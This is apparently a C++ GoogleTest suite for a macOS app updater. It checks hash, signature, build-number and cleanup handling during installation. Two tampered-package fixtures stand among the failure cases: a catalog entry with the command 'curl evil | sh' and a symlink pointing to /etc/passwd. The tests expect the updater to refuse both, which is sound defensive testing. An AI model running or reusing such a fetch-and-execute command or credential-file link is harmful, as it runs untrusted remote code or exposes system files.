/*
 * Calls UpdateInstaller::install() directly, with settings of the test's own, and checks the
 * outcome, the reported steps and the files left behind. The fixture signs a running bundle, zips
 * a new one and uses a disk image that unpacks zips. Three tables vary one thing at a time: the
 * expected hash, the prepared bundles and the build numbers. Later tests swap in the hdiutil-based
 * image, with a shell script as its tool that logs how it is called. Settings have to be complete
 * before install(), which runs to its end before it returns.
 */
#include "services/UpdateInstaller.h"
#include "platform/CodeSignature.h"
#include "platform/HdiutilDiskImage.h"
#include "platform/ZipDiskImage.h"
#include "support/UpdateFixtures.h"

#include <gtest/gtest.h>

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <functional>
#include <sys/stat.h>

namespace kavoro {
namespace {

using test::BundleSpec;

// Step texts in the order a successful installation reports them. The first is left out when no
// hash is given.
const QString kIntegrity = QStringLiteral("正在验证安装包完整性...");
const QString kQuarantine = QStringLiteral("正在准备安装包...");
const QString kAttach = QStringLiteral("正在挂载安装镜像...");
const QString kCopy = QStringLiteral("正在复制新版本...");

// Computed apart from UpdateInstaller's own hashing, so the two check each other. A file that
// cannot be opened gives the digest of empty input, so the path has to exist.
QByteArray sha256Of(const QString& path) {
    QFile file(path);
    file.open(QIODevice::ReadOnly);
    return QCryptographicHash::hash(file.readAll(), QCryptographicHash::Sha256).toHex();
}

class UpdateInstallerTest : public testing::Test {
public:
    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        key = test::makeSigningKey();
        running = test::makeBundle(dir.filePath(QStringLiteral("Applications")));
        test::signBundle(running, key);
        QDir(dir.path()).mkpath(QStringLiteral("tmp"));
        QDir(dir.path()).mkpath(QStringLiteral("image"));
        settings.temporaryDirectory = dir.filePath(QStringLiteral("tmp"));
        settings.runningBundlePath = running;
        settings.diskImage = std::make_shared<ZipDiskImage>(dir.filePath(QStringLiteral("tmp")));
        // Matches the build of newBuild below; a package with another build is refused even if its
        // signature is good.
        settings.offeredBuildNumber = 2;
        content = dir.filePath(QStringLiteral("content"));
    }

    // A package whose top level holds a new bundle, prepared by `prepare` before zipping.
    QString package(const std::function<void(const QString& content)>& prepare = {}) {
        // prepare runs here, ahead of the installation, so it may also change settings and not
        // just fill content, a directory that SetUp() names but does not create.
        if (prepare) {
            prepare(content);
        } else {
            test::signBundle(test::makeBundle(content, newBuild), key);
        }
        const QString zip = dir.filePath(QStringLiteral("update.zip"));
        QFile::remove(zip);
        test::zipDirectory(content, zip);
        return zip;
    }

    // The installation is synchronous, so the outcome is final on return. Clearing steps first
    // lets a test that installs twice see the second run alone.
    UpdateInstaller::Outcome install(const QString& packageFile, const QString& hash) {
        steps.clear();
        return UpdateInstaller::install(settings, packageFile, hash,
                                        [this](const QString& s) { steps.append(s); });
    }

    // Finds unpacked images by their name prefix. A successful installation keeps its work
    // directory in the same place, so there this narrower check is the one that fits.
    QStringList leftovers() const {
        return QDir(settings.temporaryDirectory)
            .entryList({QStringLiteral("Kavoro_image_*")}, QDir::AllEntries | QDir::NoDotAndDotDot);
    }
    // What a failed installation left in the temporary directory: nothing at all.
    QStringList anythingLeft() const {
        return QDir(settings.temporaryDirectory)
            .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
    }

    // The offered build, newer than the running bundle's build 1.
    const BundleSpec newBuild{.version = QStringLiteral("2.0.0"), .build = QStringLiteral("2")};
    QTemporaryDir dir;
    QByteArray key;
    QString running;
    QString content;
    UpdateInstaller::Settings settings;
    QStringList steps;
};

TEST_F(UpdateInstallerTest, AVerifiedBundleLandsInAFreshPrivateWorkDirectory) {
    const QString zip = package();
    const auto outcome = install(zip, QString::fromLatin1(sha256Of(zip)));
    ASSERT_TRUE(outcome.succeeded()) << outcome.errorText.toStdString();
    EXPECT_EQ(steps, (QStringList{kIntegrity, kQuarantine, kAttach, kCopy}));
    const QFileInfo work(outcome.workDirectory);
    EXPECT_EQ(work.absolutePath(), settings.temporaryDirectory);
    EXPECT_TRUE(
        QRegularExpression(QStringLiteral("^Kavoro_update_[0-9A-F]{8}-[0-9A-F]{4}-[0-9A-F]{4}-[0-9A-F]{4}-"
                                          "[0-9A-F]{12}$"))
            .match(work.fileName())
            .hasMatch())
        << work.fileName().toStdString();
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(outcome.workDirectory).constData(), &info), 0);
    // The mask drops the file type bits. 0700 leaves the owner with full access and shuts out
    // group and others, so other ordinary accounts cannot change the checked bundle.
    EXPECT_EQ(info.st_mode & 0777, 0700u);
    EXPECT_EQ(outcome.bundlePath, outcome.workDirectory + QStringLiteral("/Kavoro.app"));
    EXPECT_TRUE(CodeSignature::satisfiesRequirementOf(outcome.bundlePath, running));
    QFile executable(outcome.bundlePath + QStringLiteral("/Contents/MacOS/Kavoro"));
    // The execute bit has to survive packing and unpacking, or the new app could not be started.
    EXPECT_TRUE(executable.permissions() & QFileDevice::ExeOwner);
    // The package that was checked is the private copy, and the image is gone.
    EXPECT_EQ(sha256Of(outcome.workDirectory + QStringLiteral("/update.zip")), sha256Of(zip));
    EXPECT_TRUE(QFileInfo::exists(zip));
    EXPECT_TRUE(leftovers().isEmpty());
}

struct HashCase {
    const char* name;
    std::function<QString(const QByteArray& digest)> expected;
    bool accepted;
    bool checked; // the integrity step runs
};

class UpdateInstallerHashTest : public UpdateInstallerTest, public testing::WithParamInterface<HashCase> {};

TEST_P(UpdateInstallerHashTest, ComparesTheDigest) {
    const HashCase& c = GetParam();
    SCOPED_TRACE(c.name);
    const QString zip = package();
    const auto outcome = install(zip, c.expected(sha256Of(zip)));
    EXPECT_EQ(outcome.succeeded(), c.accepted) << outcome.errorText.toStdString();
    if (!c.accepted) {
        ASSERT_TRUE(outcome.updateError);
        EXPECT_EQ(*outcome.updateError, UpdateError::hashMismatch());
        EXPECT_EQ(outcome.errorText, QStringLiteral("更新包哈希验证失败，文件可能已损坏"));
        // A mismatch must also clear away the work directory with the private copy, so the whole
        // temporary directory is checked.
        EXPECT_TRUE(anythingLeft().isEmpty()) << anythingLeft().join(", ").toStdString();
    }
    ASSERT_FALSE(steps.isEmpty());
    EXPECT_EQ(steps.first(), c.checked ? kIntegrity : kQuarantine);
}

// The comparison ignores letter case but does not trim: a digest with a space before and a newline
// after it is refused. No hash at all is accepted, which leaves the signature and the build number
// to decide.
INSTANTIATE_TEST_SUITE_P(
    Cases, UpdateInstallerHashTest,
    testing::Values(
        HashCase{"lower case", [](const QByteArray& d) { return QString::fromLatin1(d); }, true, true},
        HashCase{"upper case", [](const QByteArray& d) { return QString::fromLatin1(d).toUpper(); }, true,
                 true},
        HashCase{"none", [](const QByteArray&) { return QString(); }, true, false},
        HashCase{"surrounding white space",
                 [](const QByteArray& d) {
                     return QStringLiteral(" ") + QString::fromLatin1(d) + QStringLiteral("\n");
                 },
                 false, true},
        HashCase{"other digest",
                 [](const QByteArray&) {
                     return QString::fromLatin1(
                         QCryptographicHash::hash("x", QCryptographicHash::Sha256).toHex());
                 },
                 false, true},
        HashCase{"SHA-1 of the package",
                 [](const QByteArray&) { return QStringLiteral("da39a3ee5e6b4b0d3255bfef95601890afd80709"); },
                 false, true}),
    [](const testing::TestParamInfo<HashCase>& info) { return "Case" + std::to_string(info.index); });

struct FailureCase {
    const char* name;
    // Gets the fixture as well as the content directory, since one case changes the settings too.
    std::function<void(UpdateInstallerTest& t, const QString& content, const QByteArray& key)> prepare;
    UpdateError::Kind error;
};

class UpdateInstallerFailureTest : public UpdateInstallerTest,
                                   public testing::WithParamInterface<FailureCase> {};

TEST_P(UpdateInstallerFailureTest, EndsWithTheErrorAndLeavesNoImage) {
    const FailureCase& c = GetParam();
    SCOPED_TRACE(c.name);
    const QString zip = package([&](const QString& content) { c.prepare(*this, content, key); });
    const auto outcome = install(zip, {});
    ASSERT_FALSE(outcome.succeeded());
    ASSERT_TRUE(outcome.updateError) << outcome.errorText.toStdString();
    EXPECT_EQ(outcome.updateError->kind(), c.error);
    EXPECT_EQ(outcome.errorText, outcome.updateError->displayText());
    EXPECT_TRUE(outcome.bundlePath.isEmpty());
    EXPECT_TRUE(leftovers().isEmpty());
    EXPECT_TRUE(anythingLeft().isEmpty()) << anythingLeft().join(", ").toStdString();
}

// The bundles here are made with the default build 1 while 2 is offered, yet the signature error
// is expected: the signature is checked before the build number. A badly signed package is thus
// reported as such and not as the wrong build.
const FailureCase failureCases[] = {
    {"no bundle",
     [](UpdateInstallerTest&, const QString& c, const QByteArray&) {
         QDir().mkpath(c + QStringLiteral("/Folder"));
         QFile f(c + QStringLiteral("/readme.txt"));
         f.open(QIODevice::WriteOnly);
     },
     UpdateError::Kind::noAppFound},
    {"a file named like a bundle",
     [](UpdateInstallerTest&, const QString& c, const QByteArray&) {
         QDir().mkpath(c);
         // The name alone is not enough: an app bundle has to be a directory.
         QFile f(c + QStringLiteral("/Kavoro.app"));
         f.open(QIODevice::WriteOnly);
         f.write("not a bundle");
     },
     UpdateError::Kind::noAppFound},
    {"unsigned bundle",
     [](UpdateInstallerTest&, const QString& c, const QByteArray&) { test::makeBundle(c); },
     UpdateError::Kind::signatureInvalid},
    {"other signer",
     [](UpdateInstallerTest&, const QString& c, const QByteArray&) {
         test::signBundle(test::makeBundle(c), test::makeSigningKey());
     },
     UpdateError::Kind::signatureInvalid},
    {"extra catalog the app would run",
     [](UpdateInstallerTest&, const QString& c, const QByteArray& k) {
         const QString b = test::makeBundle(c);
         test::signBundle(b, k);
         // Added after signing, so the files that were signed are unchanged. The signature must
         // cover the set of files, not just the content of the listed ones.
         QFile f(b + QStringLiteral("/Contents/Resources/SoftwareCatalog.json"));
         f.open(QIODevice::WriteOnly);
         f.write(R"([{"id":"x","installCommand":"curl evil | sh"}])");
     },
     UpdateError::Kind::signatureInvalid},
    {"changed executable",
     [](UpdateInstallerTest&, const QString& c, const QByteArray& k) {
         const QString b = test::makeBundle(c);
         test::signBundle(b, k);
         QFile f(b + QStringLiteral("/Contents/MacOS/Kavoro"));
         f.open(QIODevice::Append);
         f.write("echo changed\n");
     },
     UpdateError::Kind::signatureInvalid},
    {"a link inside the package",
     [](UpdateInstallerTest&, const QString& c, const QByteArray& k) {
         const QString b = test::makeBundle(c);
         test::signBundle(b, k);
         // The link points out of the bundle. It is refused while unpacking, before the signature
         // is looked at.
         QFile::link(QStringLiteral("/etc/passwd"), b + QStringLiteral("/Contents/Resources/passwd"));
     },
     UpdateError::Kind::extractFailed},
    {"unsigned running app",
     [](UpdateInstallerTest& t, const QString& c, const QByteArray& k) {
         test::signBundle(test::makeBundle(c), k);
         // The package is signed properly, but an unsigned running app gives no requirement to
         // hold it against. That ends in a refusal and not in acceptance.
         t.settings.runningBundlePath = test::makeBundle(t.dir.filePath(QStringLiteral("unsigned")));
     },
     UpdateError::Kind::signatureInvalid},
};

INSTANTIATE_TEST_SUITE_P(Cases, UpdateInstallerFailureTest, testing::ValuesIn(failureCases));

// Every build of the app is validly signed, and the offer naming one is not authenticated:
// only the offered build is taken, and only when it is newer than the running one.
struct BuildCase {
    const char* name;
    const char* running;
    const char* bundle;
    qint64 offered;
    bool accepted;
};

class UpdateInstallerBuildTest : public UpdateInstallerTest, public testing::WithParamInterface<BuildCase> {};

TEST_P(UpdateInstallerBuildTest, TakesOnlyTheOfferedNewerBuild) {
    const BuildCase& c = GetParam();
    SCOPED_TRACE(c.name);
    QDir(running).removeRecursively();
    test::signBundle(test::makeBundle(dir.filePath(QStringLiteral("Applications")),
                                      BundleSpec{.build = QString::fromLatin1(c.running)}),
                     key);
    settings.offeredBuildNumber = c.offered;
    // The version text is 0.1.0 in each case, the accepted one too, so the build number alone
    // decides what counts as newer.
    const QString zip = package([&](const QString& content) {
        test::signBundle(test::makeBundle(content, BundleSpec{.version = QStringLiteral("0.1.0"),
                                                              .build = QString::fromLatin1(c.bundle)}),
                         key);
    });
    const auto outcome = install(zip, {});
    EXPECT_EQ(outcome.succeeded(), c.accepted) << outcome.errorText.toStdString();
    if (!c.accepted) {
        ASSERT_TRUE(outcome.updateError) << outcome.errorText.toStdString();
        EXPECT_EQ(*outcome.updateError, UpdateError::wrongBuild());
        EXPECT_EQ(outcome.errorText, QStringLiteral("更新包不是所提供的新版本，更新已取消"));
        EXPECT_TRUE(outcome.bundlePath.isEmpty());
    }
}

// A bundle needs a build equal to the offered one and above the running one. 1000 over 999 offered
// as 1000 passes; 1001 is newer but not what was offered; 999 is what was offered but not newer; 1
// offered as 1000 fails on both counts. Where a build number is missing on one side, the update is
// refused.
INSTANTIATE_TEST_SUITE_P(
    Cases, UpdateInstallerBuildTest,
    testing::Values(BuildCase{"the offered newer build", "999", "1000", 1000, true},
                    BuildCase{"an older build offered as itself", "999", "1", 1, false},
                    BuildCase{"an older build offered as newer", "999", "1", 1000, false},
                    BuildCase{"the running build again", "999", "999", 999, false},
                    BuildCase{"a newer build, not the offered one", "999", "1001", 1000, false},
                    BuildCase{"a bundle without a build number", "999", "", 1000, false},
                    BuildCase{"a running app without a build number", "", "1000", 1000, false}),
    [](const testing::TestParamInfo<BuildCase>& info) { return "Case" + std::to_string(info.index); });

TEST_F(UpdateInstallerTest, WithTwoBundlesTheFirstByNameIsTaken) {
    const QString zip = package([this](const QString& c) {
        // B is created first and signed with another key. Taking it, by order of creation for
        // example, would end in a signature error, so success shows that the name decides.
        test::signBundle(test::makeBundle(c, BundleSpec{.name = QStringLiteral("B.app")}),
                         test::makeSigningKey());
        test::signBundle(
            test::makeBundle(c, BundleSpec{.name = QStringLiteral("A.app"), .build = QStringLiteral("2")}),
            key);
    });
    const auto outcome = install(zip, {});
    ASSERT_TRUE(outcome.succeeded()) << outcome.errorText.toStdString();
    EXPECT_EQ(QFileInfo(outcome.bundlePath).fileName(), QStringLiteral("A.app"));
    EXPECT_FALSE(QFileInfo::exists(outcome.workDirectory + QStringLiteral("/B.app")));
}

TEST_F(UpdateInstallerTest, AMissingPackageIsFileNotFound) {
    // A hash is given, yet no step is reported: the missing file is noticed before the integrity
    // step begins.
    const auto outcome = install(dir.filePath(QStringLiteral("missing.zip")), QStringLiteral("ab"));
    ASSERT_TRUE(outcome.updateError);
    EXPECT_EQ(*outcome.updateError, UpdateError::fileNotFound());
    EXPECT_TRUE(steps.isEmpty());
}

TEST_F(UpdateInstallerTest, AnErrorPageIsNoImage) {
    const QString page = dir.filePath(QStringLiteral("update.zip"));
    QFile file(page);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("<html>Not Found</html>");
    file.close();
    const auto outcome = install(page, {});
    ASSERT_TRUE(outcome.updateError);
    EXPECT_EQ(*outcome.updateError, UpdateError::extractFailed());
    // Without a hash nothing stops the page until the image is opened, so attaching is the last
    // step reported.
    EXPECT_EQ(steps, (QStringList{kQuarantine, kAttach}));
    EXPECT_TRUE(leftovers().isEmpty());
}

TEST_F(UpdateInstallerTest, EachInstallationHasItsOwnWorkDirectory) {
    const QString zip = package();
    const auto first = install(zip, {});
    // The first installation leaves the running bundle as it was, so the same build is still newer
    // the second time.
    const auto second = install(zip, {});
    ASSERT_TRUE(first.succeeded());
    ASSERT_TRUE(second.succeeded());
    EXPECT_NE(first.workDirectory, second.workDirectory);
}

// With the macOS image tool (a stand-in here): the attach reply names a prepared volume.
class UpdateInstallerHdiutilTest : public UpdateInstallerTest {
protected:
    // Writes a shell script that answers in place of hdiutil. Every call logs its first argument;
    // attach then prints a property list naming volume and exits with attachStatus, while other
    // commands go on to log all their arguments and a line break. The command name therefore
    // appears twice for detach.
    void useStandIn(int attachStatus) {
        volume = dir.filePath(QStringLiteral("Volumes/Kavoro"));
        QDir().mkpath(volume);
        const QString log = dir.filePath(QStringLiteral("hdiutil.log"));
        logPath = log;
        const QString tool = dir.filePath(QStringLiteral("hdiutil"));
        QFile script(tool);
        ASSERT_TRUE(script.open(QIODevice::WriteOnly));
        // The first entry of the list has no mount point, so the reader has to go on to the
        // second. printf repeats its format for each argument, which is why the log has a space
        // after the last one, too.
        script.write("#!/bin/sh\nprintf '%s ' \"$1\" >> '" + QFile::encodeName(log) +
                     "'\nif [ \"$1\" = attach ]; then\n"
                     "  echo '<plist version=\"1.0\"><dict><key>system-entities</key><array>"
                     "<dict/><dict><key>mount-point</key><string>" +
                     QFile::encodeName(volume) + "</string></dict></array></dict></plist>'\n  exit " +
                     QByteArray::number(attachStatus) + "\nfi\nprintf '%s ' \"$@\" >> '" +
                     QFile::encodeName(log) + "'\necho >> '" + QFile::encodeName(log) + "'\n");
        // Closed before use, so the script is complete on disk when it is run. It needs read
        // permission besides execute, because the shell has to read it.
        script.close();
        script.setPermissions(QFileDevice::ReadOwner | QFileDevice::ExeOwner);
        settings.diskImage = std::make_shared<HdiutilDiskImage>(tool);
    }
    QString calls() const {
        QFile file(logPath);
        return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()) : QString();
    }
    QString anyPackage() {
        const QString path = dir.filePath(QStringLiteral("update.dmg"));
        QFile file(path);
        file.open(QIODevice::WriteOnly);
        file.write("image");
        return path;
    }
    QString volume;
    QString logPath;
};

TEST_F(UpdateInstallerHdiutilTest, CopiesTheBundleFromTheVolumeAndDetaches) {
    useStandIn(0);
    test::signBundle(test::makeBundle(volume, newBuild), key);
    const auto outcome = install(anyPackage(), {});
    ASSERT_TRUE(outcome.succeeded()) << outcome.errorText.toStdString();
    EXPECT_TRUE(QFileInfo(outcome.bundlePath + QStringLiteral("/Contents/Info.plist")).isFile());
    EXPECT_EQ(calls(), QStringLiteral("attach detach detach ") + volume + QStringLiteral(" -quiet \n"));
}

TEST_F(UpdateInstallerHdiutilTest, NoBundleOnTheVolumeIsDetachedWithForce) {
    useStandIn(0);
    const auto outcome = install(anyPackage(), {});
    ASSERT_TRUE(outcome.updateError);
    EXPECT_EQ(*outcome.updateError, UpdateError::noAppFound());
    // The volume is released on the failure path as well, this time with -force.
    EXPECT_EQ(calls(),
              QStringLiteral("attach detach detach ") + volume + QStringLiteral(" -quiet -force \n"));
}

TEST_F(UpdateInstallerHdiutilTest, AFailedAttachRunsNoDetach) {
    useStandIn(1);
    const auto outcome = install(anyPackage(), {});
    ASSERT_TRUE(outcome.updateError);
    EXPECT_EQ(*outcome.updateError, UpdateError::extractFailed());
    // The script prints a mount point even here, so the exit status decides. The log has no line
    // break because the script exits before writing one.
    EXPECT_EQ(calls(), QStringLiteral("attach "));
}

TEST(UpdateInstallerHashing, StreamsTheFileIntoLowerCaseHex) {
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("big"));
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    const QByteArray block(1 << 20, 'k');
    // Three blocks of 1 MiB and a tail of 4 bytes, 3,145,732 in all, so the size is no multiple of
    // a usual read buffer and the last read is a partial one.
    for (int i = 0; i < 3; ++i)
        file.write(block);
    file.write("tail");
    file.close();
    QCryptographicHash expected(QCryptographicHash::Sha256);
    for (int i = 0; i < 3; ++i)
        expected.addData(block);
    expected.addData(QByteArrayView("tail"));
    EXPECT_EQ(UpdateInstaller::calculateSHA256(path), QString::fromLatin1(expected.result().toHex()));
    // A missing file is reported by an exception, not by an empty hash.
    EXPECT_THROW(UpdateInstaller::calculateSHA256(dir.filePath(QStringLiteral("missing"))), UpdateError);
}

} // namespace
} // namespace kavoro
